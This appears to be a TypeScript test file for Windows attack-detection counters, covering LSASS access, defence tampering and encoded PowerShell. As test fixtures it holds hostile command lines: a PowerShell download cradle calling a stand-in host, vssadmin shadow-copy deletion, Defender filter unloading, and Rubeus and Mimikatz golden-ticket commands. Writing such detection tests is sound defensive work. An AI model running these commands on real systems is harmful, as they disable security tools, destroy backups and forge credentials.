import { describe, test } from 'node:test';
import assert from 'node:assert/strict';
import { applyAdminToolPolicy, b8Counters } from '../../../../src/devmode/agent/features_v3/win_detect_b8.ts';
import { applyAdminToolPolicyB9, b9Counters } from '../../../../src/devmode/agent/features_v3/win_detect_b9.ts';
import { decodeB64Utf16, tamperCmdB9 } from '../../../../src/devmode/agent/features_v3/win_detect_b9_cmd.ts';
import type { BehaviorTrace, TraceEntry } from '../../../../src/devmode/agent/trace/index.ts';
import { utf16Base64 } from './fixtures/encoded.ts';

const SYS = 'C:\\Windows\\System32\\';
const nonZero = (c: Record<string, number>) => Object.fromEntries(Object.entries(c).filter(([, v]) => v !== 0));
const both = (trace: BehaviorTrace) => ({ ...nonZero(b8Counters(trace)), ...nonZero(b9Counters(trace)) });

describe('the admin-tool policies for LSASS access', () => {
  const procexp = 'C:\\Tools\\procexp64.exe';
  const open = (extra: object = {}) => ({ eid: 10, image: procexp, target_image: `${SYS}lsass.exe`, granted: '0x1fffff', call_trace: `${SYS}ntdll.dll+9d4c4`, ...extra });
  const other = { eid: 11, path: 'C:\\x\\a.txt', image: 'C:\\x\\x.exe' };
  const demoted = (signer_unverified: boolean, mode?: string) => ({
    id: 'admin_tool_lsass_access',
    band: 'info',
    tools: { 'procexp64.exe': 1 },
    ...(mode === undefined ? {} : { signer_mode: mode }),
    signer_unverified,
  });

  test('block 8 demotes an unsigned Process Explorer open into one information record, on a copy', () => {
    const trace = { label: 'w', files: [other, open()], registry: [] };
    const result = applyAdminToolPolicy(trace);
    assert.deepEqual(result.info, demoted(true));
    assert.deepEqual(result.trace, { label: 'w', files: [other], registry: [] });
    assert.equal(trace.files.length, 2);
  });

  const stays: [string, BehaviorTrace][] = [
    ['a debug-library frame', { files: [open({ call_trace: 'C:\\x\\dbghelp.dll+1' })] }],
    ['a dump written by the tool', { files: [{ eid: 11, path: 'C:\\x\\lsass.DMP', image: procexp }, open()] }],
    ['"lsass" in the tool\'s command line', { processes: [{ path: procexp, cmdline: 'procexp64.exe -accepteula lsass', eid: 1 }], files: [open()] }],
    ['an untrusted signer', { files: [open({ image_signer: 'Evil Ltd' })] }],
    ['a dump tool under an admin tool\'s name elsewhere', { files: [open({ image: 'C:\\x\\procdump.exe' })] }],
  ];
  for (const [note, trace] of stays) {
    test(`block 8 keeps an open with ${note}`, () => {
      const result = applyAdminToolPolicy(trace);
      assert.equal(result.trace, trace);
      assert.equal(result.info, null);
    });
  }

  test('block 8 trusts a signer by its whole name in any letter case', () => {
    assert.deepEqual(applyAdminToolPolicy({ files: [open({ image_signer: 'Sysinternals - www.sysinternals.com' })] }).info, demoted(false));
  });

  test('block 9 in device mode demotes only a verified, trusted admin tool', () => {
    const verified = { image_signer: 'Microsoft Corporation', image_signer_verified: true, image_original_filename: 'procexp64.exe' };
    const unsigned = { files: [open()] };
    assert.equal(applyAdminToolPolicyB9(unsigned).trace, unsigned);
    assert.equal(applyAdminToolPolicyB9(unsigned).info, null);
    assert.deepEqual(applyAdminToolPolicyB9({ files: [open(verified)] }).info, demoted(false, 'device'));
    for (const change of [{ image_signer_verified: 'true' }, { image_signer: 'Evil Ltd' }, { image_original_filename: 'procdump64.exe' }]) {
      assert.equal(applyAdminToolPolicyB9({ files: [open({ ...verified, ...change })] }).info, null, JSON.stringify(change));
    }
    assert.deepEqual(applyAdminToolPolicyB9(unsigned, { signerMode: 'relaxed' }).info, demoted(true, 'relaxed'));
  });
});

describe('tamperCmdB9', () => {
  const fltmc = (filter: string, parent?: string) => ({ cmdline: `fltmc.exe unload ${filter}`, parent, eid: 1 });
  const cases: [string, TraceEntry, number][] = [
    ['wdfilter unloaded under msiexec', fltmc('WdFilter', `${SYS}msiexec.exe`), 1],
    ['a Sysmon-family filter with no parent', fltmc('SysmonDrv2'), 1],
    ['another filter under msiexec', fltmc('vendorflt', `${SYS}msiexec.exe`), 0],
    ['another filter under a setup program', fltmc('vendorflt', 'C:\\x\\VendorSetup64.exe'), 0],
    ['another filter under a numbered uninstaller', fltmc('vendorflt', 'C:\\x\\unins000.exe'), 0],
    ['another filter under the servicing folder', { ...fltmc('vendorflt'), parent_image: 'C:\\Windows\\servicing\\x.exe' }, 0],
    ['another filter with no parent', fltmc('vendorflt'), 0],
    ['another filter under explorer', fltmc('vendorflt', 'C:\\Windows\\explorer.exe'), 1],
    ['the firewall service stopped', { cmdline: 'net stop mpssvc' }, 1],
    ['Sense stopped from PowerShell', { cmdline: 'Stop-Service -Name Sense -Force' }, 1],
    ['an ordinary service stopped', { cmdline: 'net stop spooler' }, 0],
  ];
  for (const [note, record, want] of cases) test(`${note}: ${want}`, () => assert.equal(tamperCmdB9(record), want));

  test('block 8 counts every filter unload', () => {
    assert.equal(b8Counters({ processes: [fltmc('vendorflt', `${SYS}msiexec.exe`)] }).defense_tamper_cmd, 1);
  });
});

describe('decodeB64Utf16', () => {
  test('a UTF-16LE payload keeps its first 4,000 units, lower-cased', () => {
    const text = `A${'b'.repeat(3999)}C`;
    assert.equal(decodeB64Utf16(utf16Base64(text)), `a${'b'.repeat(3999)}`);
  });
  test('plain ASCII bytes decode as UTF-8 in full', () => {
    const text = `Write-Host ${'x'.repeat(9000)}`;
    assert.equal(decodeB64Utf16(Buffer.from(text).toString('base64')), text.toLowerCase());
  });
  test('a payload of odd length or with an inner "=" decodes what it can; one that is no base64 gives nothing', () => {
    const whole = utf16Base64('IEX ');
    assert.ok(whole.endsWith('='));
    assert.equal(decodeB64Utf16(whole.slice(0, -1)), 'iex ');
    assert.equal(decodeB64Utf16(whole.slice(0, -2)), 'iex');
    assert.equal(decodeB64Utf16(`${utf16Base64('ab')}${whole}`), 'ab');
    assert.equal(decodeB64Utf16('%%%%'), '');
  });
});

describe('blocks 8 and 9 count a trace', () => {
  const proc = (cmdline: string, extra: object = {}) => ({ processes: [{ eid: 1, cmdline, ...extra }] });
  const ps = (cmdline: string, extra: object = {}) => proc(cmdline, { path: `${SYS}WindowsPowerShell\\v1.0\\powershell.exe`, ...extra });
  const benign = utf16Base64('Get-ChildItem C:\\');
  const cradle = utf16Base64("IEX (New-Object Net.WebClient).DownloadString('http://x.test/a')");
  const reg = (key: string, value: string, image = `${SYS}reg.exe`) => ({ registry: [{ key, value, image }] });
  const kerb = (aes: number, rc4: number) => ({
    kerberos: [
      ...Array.from({ length: aes }, () => ({ eid: 4769, enc: '0x12', user: 'user', service: 'user_svc' })),
      ...Array.from({ length: rc4 }, () => ({ eid: 4769, enc: '0x17', user: 'user', service: 'host', status: '0x0' })),
    ],
  });
  const cases: [string, BehaviorTrace, Record<string, number>][] = [
    ['a remote task running a user-folder program', proc('schtasks /s host01 /create /tn x /tr C:\\Users\\a\\x.exe'), { remote_task_or_service: 1 }],
    ['a remote task running a system program', proc('schtasks /s host01 /create /tn x /tr c:\\windows\\system32\\calc.exe /sc once'), {}],
    ['/create before /s', proc('schtasks /create /s host01 /tn x /tr C:\\Users\\a\\x.exe'), {}],
    ['a remote service', proc('sc \\\\host01 create x binPath= C:\\x.exe'), { remote_task_or_service: 1 }],
    ['a roasting tool in a script block', { processes: [{ eid: 4104, cmdline: 'Get-ADUser -Filter * | ? DoesNotRequirePreAuth -eq $true' }] }, { ps_attack_scriptblock_b8: 1 }],
    ['shadow copies deleted', proc('vssadmin.exe Delete Shadows /All /Quiet'), { defense_tamper_cmd: 1, defense_tamper_cmd_b9: 1 }],
    ['a payload of 15 characters', ps('powershell -enc SQBFAFgAIAAoAE4A'.slice(0, -1)), {}],
    ['a payload of 16 characters', ps('powershell -enc SQBFAFgAIAAoAE4A'), { ps_encoded_cmd: 1 }],
    ['an ordinary encoded command', ps(`powershell.exe -EncodedCommand ${benign}`), { ps_encoded_cmd: 1 }],
    ['the flag in capitals, the payload case kept', ps(`powershell.exe /ENC "${cradle}"`), { ps_encoded_cmd: 1, ps_encoded_susp: 1 }],
    ['a hidden window without a profile', ps(`powershell -W Hidden -NoP -e ${benign}`), { ps_encoded_cmd: 1, ps_encoded_susp: 1 }],
    ['a hidden window alone', ps(`powershell -w hidden -e ${benign}`), { ps_encoded_cmd: 1 }],
    ['an encoded command under Word', ps(`powershell -e ${benign}`, { parent: 'C:\\Office\\WINWORD.EXE' }), { ps_encoded_cmd: 1, ps_encoded_susp: 1 }],
    ['an encoded command named in the command line only', proc(`cmd /c "powershell.exe" -ec ${benign}`), { ps_encoded_cmd: 1 }],
    ['Impacket wmiexec output', proc('cmd.exe /Q /c whoami 1> \\\\127.0.0.1\\ADMIN$\\__1699 2>&1'), { impacket_exec_pattern: 1 }],
    ['Impacket atexec output under the task host', proc('cmd.exe /C whoami > C:\\Windows\\Temp\\abcdEFGH.tmp 2>&1', { parent: `${SYS}svchost.exe` }), { impacket_exec_pattern: 1 }],
    ['the same under explorer', proc('cmd.exe /C whoami > C:\\Windows\\Temp\\abcdEFGH.tmp 2>&1', { parent: 'C:\\Windows\\explorer.exe' }), {}],
    ['the Security log moved', proc('wevtutil sl Security /lfn:D:\\x.evtx'), { eventlog_path_tamper: 1 }],
    ['the Security channel switched off', reg('HKLM\\SOFTWARE\\Microsoft\\Windows\\CurrentVersion\\WINEVT\\Channels\\Security\\Enabled', 'DWORD (0x00000000)'), { eventlog_path_tamper: 1 }],
    ['the Security channel switched on', reg('HKLM\\SOFTWARE\\Microsoft\\Windows\\CurrentVersion\\WINEVT\\Channels\\Security\\Enabled', 'DWORD (0x00000001)'), {}],
    ['a log file in its home', reg('HKLM\\SYSTEM\\CurrentControlSet\\Services\\EventLog\\Security\\File', '%SystemRoot%\\System32\\Winevt\\Logs\\Security.evtx'), {}],
    ['a log file elsewhere', reg('HKLM\\SYSTEM\\CurrentControlSet\\Services\\EventLog\\Security\\File', 'D:\\x\\Security.evtx'), { eventlog_path_tamper: 1 }],
    ['a WMI consumer created and a shell under the script host', { processes: [
      { eid: 1, cmdline: 'wmic /namespace:\\\\root\\subscription PATH CommandLineEventConsumer CREATE Name="x"' },
      { eid: 1, path: `${SYS}cmd.exe`, parent: `${SYS}wbem\\scrcons.exe`, cmdline: 'wmic CommandLineEventConsumer create' },
    ], wmi: [{ kind: 'Consumer', consumer_type: 'CommandLine' }, { kind: 'binding', consumer: 'x' }] }, { wmi_subscription_consumer: 4 }],
    ['a shell under Excel started for automation', { processes: [
      { eid: 1, path: 'C:\\Office\\EXCEL.EXE', cmdline: 'excel.exe /automation -Embedding', parent: `${SYS}svchost.exe` },
      { eid: 1, path: `${SYS}cmd.exe`, parent: 'C:\\Office\\EXCEL.EXE' },
    ], logons: [{ eid: 4624, logon_type: 3, user_class: 'user', ip_class: 'private' }] }, { dcom_office_shell: 1, dcom_office_automation_remote: 1 }],
    ['the same two records in the other order', { processes: [
      { eid: 1, path: `${SYS}cmd.exe`, parent: 'C:\\Office\\EXCEL.EXE' },
      { eid: 1, path: 'C:\\Office\\EXCEL.EXE', cmdline: 'excel.exe /automation -Embedding' },
    ] }, {}],
    ['an Excel add-in from Downloads', { processes: [{ eid: 7, path: 'C:\\Office\\excel.exe', loaded: 'C:\\Users\\a\\Downloads\\x.xll' }] }, { excel_xll_userpath: 1 }],
    ['a new-credentials logon, its type a number', { processes: [{ eid: 4624, logon_type: 9 as unknown as string, name: ' seclogo ' }] }, { pth_logon_type9_seclogo: 1 }],
    ['a service hidden by its descriptor', proc('sc.exe sdset evil "D:(D;;DCLCWPDTSD;;;IU)"'), { service_sddl_tamper: 1 }],
    ['a shell under the web server', proc('', { path: `${SYS}whoami.exe`, parent: 'C:\\tomcat\\bin\\tomcat9.exe' }), { server_app_spawns_shell: 1 }],
    ['a headless console host', proc('conhost.exe --headless cmd.exe', { path: `${SYS}conhost.exe` }), { conhost_headless: 1 }],
    ['a shell under the iSCSI panel', proc('', { path: `${SYS}cmd.exe`, parent: `${SYS}iscsicpl.exe` }), { uac_iscsicpl: 1 }],
    ['a signature provider in a user folder', reg('HKLM\\SOFTWARE\\Microsoft\\Cryptography\\OID\\EncodingType 0\\CryptSIPDllVerifyIndirectData\\{C689AAB8}\\Dll', 'C:\\Users\\a\\x.dll'), { sip_provider_hijack: 1 }],
    ['the system signature provider', reg('HKLM\\SOFTWARE\\Microsoft\\Cryptography\\OID\\EncodingType 0\\CryptSIPDllVerifyIndirectData\\{C689AAB8}\\Dll', 'WINTRUST.DLL'), {}],
    ['Credential Guard switched by reg.exe', reg('HKLM\\SYSTEM\\CurrentControlSet\\Control\\Lsa\\LsaCfgFlags', '0'), { credential_guard_tamper: 1 }],
    ['a program dropped over a share', { files: [{ eid: 11, image: 'System', path: 'C:\\Windows\\x.exe' }] }, { smb_admin_share_binary_drop: 1 }],
    ['a WMI provider DLL replaced', { files: [{ eid: 11, image: 'C:\\x\\x.exe', path: `${SYS}wbem\\wbemcomn.dll` }] }, { wbem_provider_dll_hijack: 1 }],
    ['a zero-key NTLM network logon', { logons: [{ eid: 4624, logon_type: '3', auth_pkg: 'ntlm', logon_proc: 'NtLmSsp ', key_len: 0, user_class: 'user', ip_class: 'private' }] }, { ntlm_network_keylen0: 1 }],
    ['a golden ticket with Rubeus', proc('Rubeus.exe golden /aes256:x /user:a'), { kerb_ticket_forge_cmd: 1 }],
    ['a golden ticket in a script block', { processes: [{ eid: 4104, cmdline: 'Invoke-Mimikatz -Command "kerberos::golden /krbtgt:x"' }] }, { kerb_ticket_forge_cmd: 1 }],
    ['three AES tickets and one RC4 user ticket', kerb(3, 1), { kerb_rc4_downgrade: 1 }],
    ['two AES tickets and five RC4 user tickets', kerb(2, 5), {}],
  ];
  for (const [note, trace, want] of cases) test(`${note}: ${JSON.stringify(want)}`, () => assert.deepEqual(both(trace), want));

  test('a suspicious decoded payload is found past a line feed within reach', () => {
    const payload = utf16Base64(`$c = New-Object Net.WebClient\n${'#'.repeat(390)}\nIEX $c`);
    assert.equal(b9Counters(ps(`powershell -e ${payload}`)).ps_encoded_susp, 1);
  });
});
